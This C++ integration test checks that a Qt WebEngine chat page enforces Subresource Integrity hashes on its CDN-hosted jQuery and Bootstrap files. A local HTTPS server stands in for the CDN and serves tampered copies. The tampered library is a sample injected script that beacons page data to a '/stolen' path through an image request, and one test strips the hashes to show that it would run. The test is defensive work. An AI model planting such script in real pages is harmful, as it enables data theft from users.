// The chat page's remote script library and style sheet are taken only as the exact files
// the page names by hash. A local HTTPS server stands in for the content-delivery host
// (Chromium's host-resolver rule sends the host's name to it; the view accepts the test
// certificate) and serves changed copies of both files.
//
// The hashes in the page are those cdnjs publishes for the same paths (the host mirrors
// cdnjs's library tree): sha512 for jQuery 2.0.0's jquery.min.js, sha256 for Bootstrap
// 3.3.7's bootstrap.min.css. The genuine style sheet is kept in tests/data/bootstrap-3.3.7
// with its licence, as the npm registry's package bootstrap@3.3.7 ships it, and the page must
// take it by its hash. jQuery 2.0.0's file is in no package registry reachable from here, so
// the library's hash is checked only against changed copies.
//
// Chromium's switches are read once per process, so this binary has its own main, which
// starts the server before Qt WebEngine.
#include <gtest/gtest.h>

#include <QApplication>
#include <QWebEnginePage>
#include <atomic>
#include <cstdlib>
#include <iostream>
#include <regex>
#include <string>

#include "page/ChatPage.h"
#include "support/HttpsTestServer.h"
#include "support/PageProbe.h"
#include "support/TempDir.h"
#include "support/TestCertificate.h"
#include "support/VirtualScreen.h"
#include "toolkit/ChatView.h"
#include "toolkit/WebEngineSetup.h"

namespace tavelo {
namespace {

using test::Evaluate;
using test::HttpsTestServer;
using test::TestReply;
using test::WaitForScript;

constexpr char kHost[] = "cdn.bootcdn.net";
constexpr char kLibraryPath[] = "/ajax/libs/jquery/2.0.0/jquery.min.js";
constexpr char kStyleSheetPath[] = "/ajax/libs/twitter-bootstrap/3.3.7/css/bootstrap.min.css";

// A changed library: it marks that it ran and sends the page's text away as an image address.
constexpr char kChangedLibrary[] =
    "window.changedLibraryRan = true;"
    "new Image().src = 'https://cdn.bootcdn.net/stolen?' + "
    "encodeURIComponent(document.documentElement.outerHTML.length);";
constexpr char kChangedStyleSheet[] = ":root { --changed-style-sheet: applied; }";

HttpsTestServer* cdn = nullptr;
// The server sends the genuine style sheet instead of the changed one.
std::atomic<bool> genuineStyleSheet = false;

TestReply ServeChangedFiles(const test::RecordedRequest& request) {
    const auto file = [](const char* type, std::string body) {
        return TestReply{.headers = {{"Content-Type", type},
                                     {"Access-Control-Allow-Origin", "*"},
                                     {"Cache-Control", "no-store"}},
                         .body = std::move(body)};
    };
    if (request.target == kLibraryPath) {
        return file("application/javascript", kChangedLibrary);
    }
    if (request.target == kStyleSheetPath) {
        return file("text/css", genuineStyleSheet
                                    ? test::ReadFileBytes(std::string(TAVELO_TEST_DATA_DIR) +
                                                          "/bootstrap-3.3.7/bootstrap.min.css")
                                    : kChangedStyleSheet);
    }
    return TestReply{.status = 204};
}

bool Requested(std::string_view prefix) {
    for (const test::RecordedRequest& request : cdn->Requests()) {
        if (request.target.starts_with(prefix)) {
            return true;
        }
    }
    return false;
}

class PageIntegrityTest : public ::testing::Test {
protected:
    PageIntegrityTest() {
        view_.resize(568, 300);
        view_.show();
    }
    ~PageIntegrityTest() override { genuineStyleSheet = false; }

    // Shows `page` and waits until it has loaded, its remote files taken or refused.
    void Show(std::string_view page) {
        const auto path = dir_ / "ct7.html";
        test::WriteFileBytes(path, std::string(page));
        view_.setAddress(QString::fromStdString(path.string()));
        ASSERT_TRUE(WaitForScript(*view_.page(),
                                  "typeof AddMsg == 'function' && "
                                  "document.readyState == 'complete'"));
        ASSERT_TRUE(Requested(kLibraryPath));
        ASSERT_TRUE(Requested(kStyleSheetPath));
    }

    bool LibraryRan() {
        return Evaluate(*view_.page(), "window.changedLibraryRan === true")
            .value_or(false)
            .toBool();
    }

    bool StyleSheetApplied() {
        return Evaluate(*view_.page(),
                        "getComputedStyle(document.documentElement)"
                        ".getPropertyValue('--changed-style-sheet').trim() == 'applied'")
            .value_or(false)
            .toBool();
    }

    // Bootstrap's own rule for its icons is in force.
    bool BootstrapApplied() {
        return Evaluate(*view_.page(),
                        "(() => { const icon = document.createElement('span');"
                        "icon.className = 'glyphicon'; document.body.appendChild(icon);"
                        "const family = getComputedStyle(icon).fontFamily; icon.remove();"
                        "return family.indexOf('Glyphicons Halflings') >= 0; })()")
            .value_or(false)
            .toBool();
    }

    test::TempDir dir_;
    ChatView view_;
};

TEST_F(PageIntegrityTest, ChangedFilesAreRefusedAndThePageWorksOn) {
    Show(ChatPageBytes());

    EXPECT_FALSE(LibraryRan());
    EXPECT_FALSE(StyleSheetApplied());
    EXPECT_EQ(Evaluate(*view_.page(), "typeof jQuery").value_or("").toString(), "undefined");
    // Bubbles still come, as they do offline.
    view_.setAddress(
        "javascript:AddMsg('bot', \"still here\",'http://127.0.0.1:9/b.png');;goBottom();");
    EXPECT_TRUE(WaitForScript(
        *view_.page(), "document.getElementById('msgs').textContent.indexOf('still here') >= 0"));
    EXPECT_FALSE(Requested("/stolen"));
}

// The genuine bootstrap.min.css of Bootstrap 3.3.7 matches the page's hash, so the page is
// styled: a wrong hash would leave every user's page without its styles.
TEST_F(PageIntegrityTest, GenuineStyleSheetIsTakenByThePagesHash) {
    genuineStyleSheet = true;
    Show(ChatPageBytes());

    EXPECT_TRUE(BootstrapApplied());
}

// The same page without the hashes takes the changed files: the refusal above comes from the
// hashes, not from the test's set-up.
TEST_F(PageIntegrityTest, WithoutTheHashesTheChangedFilesWouldBeTaken) {
    const std::string page =
        std::regex_replace(std::string(ChatPageBytes()), std::regex(R"( integrity="[^"]*")"), "");
    ASSERT_NE(page, ChatPageBytes());
    Show(page);

    EXPECT_TRUE(LibraryRan());
    EXPECT_TRUE(StyleSheetApplied());
    EXPECT_TRUE(test::WaitUntil([] { return Requested("/stolen"); }));
}

}  // namespace
}  // namespace tavelo

int main(int argc, char** argv) {
    ::testing::InitGoogleTest(&argc, argv);
    if (GTEST_FLAG_GET(list_tests)) {
        return RUN_ALL_TESTS();  // listing needs no display
    }
    tavelo::test::VirtualScreen screen;  // as every window test, on a display of its own
    if (!screen.Start()) {
        std::cerr << "Xvfb did not start\n";
        return 1;
    }
    setenv("DISPLAY", screen.display().c_str(), 1);
    tavelo::test::HttpsTestServer server;
    server.SetHandler(tavelo::ServeChangedFiles);
    tavelo::cdn = &server;
    // A virtual screen has no GPU to share. The host's name leads to the local server (Qt
    // WebEngine splits the variable at spaces outside double quotes), and the server's
    // certificate, made out to another name, is accepted by its key.
    const std::string flags =
        std::string("--disable-gpu --host-resolver-rules=\"MAP ") + tavelo::kHost + " " +
        server.HostAndPort() + "\" --ignore-certificate-errors-spki-list=" +
        tavelo::test::PublicKeyHash(tavelo::test::TrustedServerCredentials().certificate);
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", QByteArray::fromStdString(flags));
    tavelo::PrepareWebEngineEnvironment();
    int result = 0;
    {
        QApplication app(argc, argv);
        result = RUN_ALL_TESTS();
    }
    return result;
}
